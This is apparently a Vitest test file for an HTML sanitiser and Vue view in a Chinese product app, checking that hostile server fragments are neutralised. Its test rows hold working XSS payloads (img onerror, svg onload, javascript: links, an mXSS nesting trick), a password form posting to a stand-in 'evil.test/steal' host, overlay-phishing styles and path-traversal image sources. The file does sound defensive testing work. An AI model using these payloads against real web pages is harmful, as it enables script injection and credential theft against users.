// @vitest-environment jsdom
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest'
import { mount, type VueWrapper } from '@vue/test-utils'
import ServerHtmlView from '@/component/widget/server_html_view.vue'
import { clearPlatformLog, platformLog } from '@/platform/platform_log'
import { sanitizeHighlightHtml, sanitizeServerHtml, type SafeHtml } from './server_html'

const files = 'http://files.test/files/'
/**
 * Plain concatenation, with no encoding and no folding of `..`. A climbing path reaches the
 * sanitiser's own URL normalisation as it was written, which is what the picture rows further down
 * exercise.
 */
const imageUrl = (path: string) => files + path

/** Every hostile fragment reports here if any of its code runs. */
interface ProbeWindow { __ran: string[] }
/**
 * Reads the array afresh on each call, because `beforeEach` replaces it; a reference kept from one
 * test would miss what the next one records.
 */
const ran = () => (window as unknown as ProbeWindow).__ran

/**
 * Upper case because `tagName` of an HTML element is upper case. The list is spelled out here
 * rather than taken from the sanitiser, so widening `blockTags` does not silently widen what these
 * tests accept.
 */
const allowedTags = new Set([
  'A', 'B', 'BLOCKQUOTE', 'BR', 'CAPTION', 'CODE', 'COL', 'COLGROUP', 'DD', 'DEL', 'DIV', 'DL', 'DT', 'EM', 'FIGCAPTION',
  'FIGURE', 'H1', 'H2', 'H3', 'H4', 'H5', 'H6', 'HR', 'I', 'IMG', 'INS', 'LI', 'MARK', 'OL', 'P', 'PRE', 'S', 'SMALL',
  'SPAN', 'STRONG', 'SUB', 'SUP', 'TABLE', 'TBODY', 'TD', 'TFOOT', 'TH', 'THEAD', 'TR', 'U', 'UL',
])
/**
 * `class`, `id`, `target`, `rel` and every `on…` handler are absent, so one of them surviving on
 * an element fails the row by name.
 */
const allowedAttributes = new Set(['href', 'src', 'alt', 'title', 'style', 'width', 'height', 'colspan', 'rowspan'])
/**
 * Anchored at both ends so that the whole property name has to match: `margin-top` passes, while
 * `position`, `z-index` or `background-image` does not.
 */
const allowedStyles = /^(color|background-color|font-size|font-weight|text-align|(margin|padding)(-(top|right|bottom|left))?|width|max-width)$/

let views: VueWrapper[] = []
/**
 * Mounted into the live body, not a detached node, so that inline handlers, bubbling and link
 * clicks act as they would in the page. Each view goes into `views` so that `afterEach` can take
 * it out again.
 */
function draw(html: SafeHtml): HTMLElement {
  const view = mount(ServerHtmlView, { props: { html }, attachTo: document.body })
  views.push(view)
  return view.element as HTMLElement
}

/** Clicks every link and fires every event a fragment could hang code on; true when a click went ahead. */
function poke(box: HTMLElement): { navigated: boolean } {
  // Only clicks on or inside an `a` can set this; clicks elsewhere are fired for their handlers
  // alone.
  let navigated = false
  for (const el of Array.from(box.querySelectorAll('*'))) {
    // These events do not bubble, so each reaches just the handlers on the element itself; that is
    // why the loop visits every element.
    for (const type of ['load', 'error', 'mouseover', 'focus', 'animationstart']) el.dispatchEvent(new Event(type))
    // It has to bubble for a listener further up to see it, and be cancelable because
    // `dispatchEvent` returns false only when a listener prevented the default action.
    const click = new MouseEvent('click', { bubbles: true, cancelable: true })
    // A prevented click inside a link is the wanted result. An `a` that lost its `href` counts
    // too, so the view has to cancel clicks on those as well. An element nested in a link is
    // clicked in its own right, so such a fragment would log the address once more.
    if (!el.dispatchEvent(click) && el.closest('a')) continue
    if (el.closest('a')) navigated = true
  }
  return { navigated }
}

beforeEach(() => {
  ;(window as unknown as ProbeWindow).__ran = []
  clearPlatformLog()
  // Stubbed so that no real window is asked for, and so the link test can check the arguments of
  // the call.
  vi.spyOn(window, 'open').mockReturnValue(null)
})
afterEach(() => {
  // The views hang on the shared `document.body`; left mounted, their markup would still be there
  // for the next test.
  for (const v of views) v.unmount()
  views = []
  vi.restoreAllMocks()
})

describe('server HTML against hostile fragments', () => {
  // [what it tries, fragment, the addresses that may open outside, the text that stays]
  it.each([
    ['a link to another site', '<a href="https://evil.test/login">登录领券</a>', ['https://evil.test/login'], '登录领券'],
    ['the same link with target _blank', '<a href="https://evil.test/" target="_blank" rel="opener">领取</a>', ['https://evil.test/'], '领取'],
    ['the same link with target _top', '<a href="http://evil.test/a" target="_top">查看</a>', ['http://evil.test/a'], '查看'],
    ['<base href> and a relative link', '<base href="https://evil.test/"><a href="/mainPage">返回首页</a>', [], '返回首页'],
    ['a link to the app itself', '<a href="./#/loginPage">重新登录</a><a href="//evil.test/x">x</a>', [], '重新登录'],
    ['a javascript: link', '<a href="javascript:__ran.push(\'link\')">点我</a><a href="&#106;avascript:__ran.push(\'entity\')">再点</a>', [], '点我'],
    ['a data: link', '<a href="data:text/html,<script>parent.__ran.push(1)</script>">打开</a>', [], '打开'],
    ['a form posting to script', '<form action="javascript:__ran.push(\'form\')"><button type="submit">提交</button></form>', [], '提交'],
    ['a form with a password field and a button', '<form action="https://evil.test/steal" method="post">密码<input type="password" name="pwd"><button>登录</button></form>', [], '密码'],
    ['a button that submits elsewhere', '<button formaction="https://evil.test/" onclick="__ran.push(\'button\')">确认</button>', [], '确认'],
    ['a layer over the app', '<div style="position:fixed; inset:0; z-index:99999; background:#fff">系统升级中</div>', [], '系统升级中'],
    ['a layer by transform and size', '<p style="position:absolute; top:0; width:100vw; height:100vh; transform:scale(9)">请重新登录</p>', [], '请重新登录'],
    ['the app\'s own class names for a fake toast', '<div class="van-toast van-toast--middle van-popup" id="app" role="alert">登录已过期</div>', [], '登录已过期'],
    ['<img onerror>', '<img src="x" onerror="__ran.push(\'img\')">', [], ''],
    ['<svg onload>', '<svg onload="__ran.push(\'svg\')"><circle r="5"/></svg><svg><a xlink:href="javascript:__ran.push(1)"><text>x</text></a></svg>', [], ''],
    ['<iframe srcdoc>', '<iframe srcdoc="<script>parent.__ran.push(\'iframe\')</script>"></iframe>', [], ''],
    ['the math/table/style confusion', '<math><mtext><table><mglyph><style><img src=x onerror=__ran.push(\'mxss\')>', [], ''],
    ['<meta refresh>', '<meta http-equiv="refresh" content="0;url=https://evil.test/">', [], ''],
    ['<object> and <embed>', '<object data="https://evil.test/x.swf"></object><embed src="https://evil.test/y.swf">', [], ''],
    ['style sheets', '<style>body{display:none}</style><link rel="stylesheet" href="https://evil.test/x.css"><p>正文</p>', [], '正文'],
    ['a picture or script through style', '<p style="background:url(https://evil.test/t.png); color: expression(alert(1)); behavior:url(x.htc)">正文</p>', [], '正文'],
    ['a script element', '<p>包装</p><script>__ran.push(\'script\')</script><noscript><p>x</p></noscript>', [], '包装'],
    ['handlers on harmless tags', '<p onclick="__ran.push(\'p\')" onmouseover="__ran.push(\'hover\')" style="animation:x 1s" onanimationstart="__ran.push(\'anim\')">介绍</p>', [], '介绍'],
    ['a template with a picture', '<template><img src=x onerror="__ran.push(\'tpl\')"></template><details open ontoggle="__ran.push(\'details\')">x</details>', [], ''],
  ])('%s: nothing runs, nothing leaves the box, the app stays', (_what, fragment, opens, text) => {
    const html = sanitizeServerHtml(fragment, { imageUrl })
    // A document from `DOMParser` is inert: scripts do not run and pictures do not load. The
    // markup is checked here first, apart from what happens once it is drawn.
    const doc = new DOMParser().parseFromString(`<body>${html}</body>`, 'text/html')
    for (const el of Array.from(doc.body.querySelectorAll('*'))) {
      expect(allowedTags.has(el.tagName), el.tagName).toBe(true)
      for (const name of el.getAttributeNames()) expect(allowedAttributes.has(name), `${el.tagName} ${name}`).toBe(true)
      for (const name of Array.from((el as HTMLElement).style)) expect(name).toMatch(allowedStyles)
      // A relative address would resolve against the app's own location, so an `href` either
      // starts with http(s) or is gone.
      if (el.hasAttribute('href')) expect(el.getAttribute('href')).toMatch(/^https?:\/\//)
      if (el.hasAttribute('src')) expect(el.getAttribute('src')).toMatch(/^https?:\/\//)
    }
    expect(doc.body.textContent).toContain(text)

    // The second half of the check: the same markup in the live document, with its events fired.
    const { navigated } = poke(draw(html))
    expect(ran()).toEqual([])
    expect(navigated).toBe(false)
    // jsdom does follow hash links, so a surviving `./#/loginPage` would change this address when
    // clicked.
    expect(window.location.href).toBe('http://localhost:3000/')
    // Compared in order and in full. `//evil.test/x` has no scheme, `httpAddress` gives null for
    // it, and its row expects no entry at all.
    expect(platformLog('external_open').map((c) => (c.args as { url: string }).url)).toEqual(opens)
  })
})

describe('server HTML that is harmless', () => {
  // In the last column `|` separates declarations and `: ` separates name from value. Values are
  // written as the CSS reader gives them back: `#E41B2D` becomes `rgb(228, 27, 45)`, and
  // `margin:4px 0` is looked up as `margin-top: 4px`.
  it.each([
    ['text styles', '<p style="color:#E41B2D; font-size:16px; font-weight:bold; text-align:center; margin:4px 0; padding-left:10px; background-color: rgb(255, 244, 232)">专享</p>',
      'p', 'color: rgb(228, 27, 45)|font-size: 16px|font-weight: bold|text-align: center|margin-top: 4px|padding-left: 10px|background-color: rgb(255, 244, 232)'],
    ['a picture\'s width', '<img src="goods/detail/pp.svg" style="width:50%; max-width:100%; height:900px; float:left" width="750">',
      'img', 'width: 50%|max-width: 100%'],
    ['a width on a paragraph', '<p style="width:2000px; font-size:14px">说明</p>', 'p', 'font-size: 14px'],
    ['a negative margin', '<p style="margin: -2000px 0 4px; padding: 2px; font-size:14px">说明</p>', 'p', 'padding-top: 2px|font-size: 14px'],
  ])('%s keep only the harmless properties', (_what, fragment, tag, kept) => {
    const doc = new DOMParser().parseFromString(sanitizeServerHtml(fragment, { imageUrl }), 'text/html')
    const style = (doc.querySelector(tag) as HTMLElement).style
    for (const part of kept.split('|')) {
      const [name, value] = part.split(': ')
      expect(style.getPropertyValue(name).toLowerCase()).toBe(value.toLowerCase())
    }
    for (const name of Array.from(style)) expect(name).toMatch(allowedStyles)
    // `margin: -2000px 0 4px` would give a top margin of -2000px; `filterStyle` drops it as one
    // that pulls, while the padding and font size beside it stay.
    expect(style.marginTop).not.toMatch(/^-/)
  })

  it('keeps the words, lists and tables of a description', () => {
    const html = sanitizeServerHtml('<h3>物性</h3><ul><li>熔指 3.0</li></ul><table><tbody><tr><th colspan="2">项目</th></tr><tr><td>密度</td><td>0.90</td></tr></tbody></table>')
    const doc = new DOMParser().parseFromString(html, 'text/html')
    expect(doc.querySelector('th')?.getAttribute('colspan')).toBe('2')
    // The fragment has no white space between its tags, so the cell and list texts run together
    // here.
    expect(doc.body.textContent).toBe('物性熔指 3.0项目密度0.90')
  })

  // The step back is folded by URL normalisation: `files/goods/detail/../pp.svg` becomes
  // `files/goods/pp.svg`, which still starts with the base and is kept.
  it.each([
    ['a stored path', '<img src="goods/detail/pp.svg" alt="参数">', `${files}goods/detail/pp.svg`],
    ['an address of its own', '<img src="https://cdn.test/a.png">', 'https://cdn.test/a.png'],
    ['single quotes and upper-case tags', "<IMG SRC='goods/x.svg' DATA-W='1'>", `${files}goods/x.svg`],
    ['a step back that stays under the file base', '<img src="goods/detail/../pp.svg">', `${files}goods/pp.svg`],
  ])('a picture with %s shows from an absolute address', (_what, fragment, src) => {
    const doc = new DOMParser().parseFromString(sanitizeServerHtml(fragment, { imageUrl }), 'text/html')
    expect(Array.from(doc.querySelectorAll('img')).map((i) => i.getAttribute('src'))).toEqual([src])
    expect(doc.querySelector('img')?.hasAttribute('data-w')).toBe(false)
  })

  it.each([
    ['a script source', '<img src="javascript:alert(1)">'],
    ['a data address', '<img src="data:image/png;base64,AAAA">'],
    ['another host without scheme', '<img src="//evil.test/x.png">'],
    ['no source', '<img alt="x">'],
    ['a path that climbs out of the file base', '<img src="../api/sa/cart/list">'],
    ['a path that climbs out twice', '<img src="../../__sandbox/reset">'],
    ['a climb after a folder', '<img src="goods/../../api/sa/cart/list">'],
    ['an encoded climb', '<img src="%2e%2e/api/sa/cart/list">'],
    ['a climb with backslashes', '<img src="..\\api\\sa\\cart\\list">'],
  ])('a picture with %s is left out', (_what, fragment) => {
    // Exact equality shows that the whole element goes, not just its `src`: `sanitizeServerHtml`
    // removes each `img` left without one after the purifier has run.
    expect(sanitizeServerHtml(`<p>前</p>${fragment}<p>后</p>`, { imageUrl })).toBe('<p>前</p><p>后</p>')
  })

  it('without a way to make stored paths absolute, only absolute pictures show', () => {
    // The block purifier is shared between calls and reads its options from a module variable.
    // This call also relies on that variable being reset, or an `imageUrl` from an earlier call
    // would still apply.
    expect(sanitizeServerHtml('<img src="goods/a.svg"><img src="https://cdn.test/b.png">')).toBe('<img src="https://cdn.test/b.png">')
  })

  it('an http(s) link opens outside, and nothing else happens to the app', async () => {
    const box = draw(sanitizeServerHtml('<p>详见<a href="https://www.example.com/msds?id=7"><b>安全数据表</b></a></p>'))
    const click = new MouseEvent('click', { bubbles: true, cancelable: true })
    // Clicked on the `b` inside the link, so the link has to be found from a nested target. False
    // means the default navigation was prevented.
    expect(box.querySelector('b')!.dispatchEvent(click)).toBe(false)
    expect(platformLog('external_open').map((c) => c.args)).toEqual([{ url: 'https://www.example.com/msds?id=7' }])
    // The log entry is there at once, but the window may open later, hence the wait.
    // `noopener,noreferrer` gives the opened page neither a handle on the app's window nor its
    // address as referrer.
    await vi.waitFor(() => expect(window.open).toHaveBeenCalledWith('https://www.example.com/msds?id=7', '_blank', 'noopener,noreferrer'))
  })

  it.each([null, undefined, ''])('%s shows nothing', (value) => {
    expect(sanitizeServerHtml(value)).toBe('')
  })
})

describe('search highlights', () => {
  // Tags outside the short list lose their markup but keep their text, so the link row leaves `ABS
  // 757K`. `color` stays only on `font` and only as a plain name or hex value;
  // `red;position:fixed` fails on the semicolon. Results are cached by input text, so give each
  // new row a fragment of its own to have it sanitised afresh.
  it.each([
    ['a coloured highlight', '聚丙烯 <em style="color:#FF6720">PP</em> 注塑级', '聚丙烯 <em style="color: rgb(255, 103, 32)">PP</em> 注塑级'],
    ['a weight and a background', '<span style="font-weight:600; background-color:#FFF3E0; font-size:40px">PE</span>', '<span style="font-weight: 600; background-color: rgb(255, 243, 224)">PE</span>'],
    ['a link', '<a href="https://evil.test/">ABS</a> 757K', 'ABS 757K'],
    ['a class and a layer', '<b class="van-toast" style="position:fixed; inset:0; color:red">PVC</b>', '<b style="color: red">PVC</b>'],
    ['a picture, a break and a paragraph', '<img src=x onerror="__ran.push(1)"><br><p>SG-5</p>', 'SG-5'],
    ['text that looks like markup', '5 &lt; 7 &amp; <mark>PP</mark>', '5 &lt; 7 &amp; <mark>PP</mark>'],
    ['the platform\'s font mark', 'PP <font color="#FF6720">T30S</font> 瀚海石化', 'PP <font color="#FF6720">T30S</font> 瀚海石化'],
    ['a font colour that is not a colour', '<font color="red;position:fixed" face="x">PA6</font>', '<font>PA6</font>'],
    ['a colour on another tag', '<span color="#f00">POM</span>', '<span>POM</span>'],
  ])('%s keeps only text and the marks', (_what, fragment, expected) => {
    const html = sanitizeHighlightHtml(fragment)
    expect(html.toLowerCase()).toBe(expected.toLowerCase())
    const view = mount(ServerHtmlView, { props: { html, inline: true }, attachTo: document.body })
    // Registered by hand because `draw` has no way to pass `inline`; without this `afterEach`
    // would not unmount it.
    views.push(view)
    expect(view.element.tagName).toBe('SPAN')
    expect(ran()).toEqual([])
  })
})
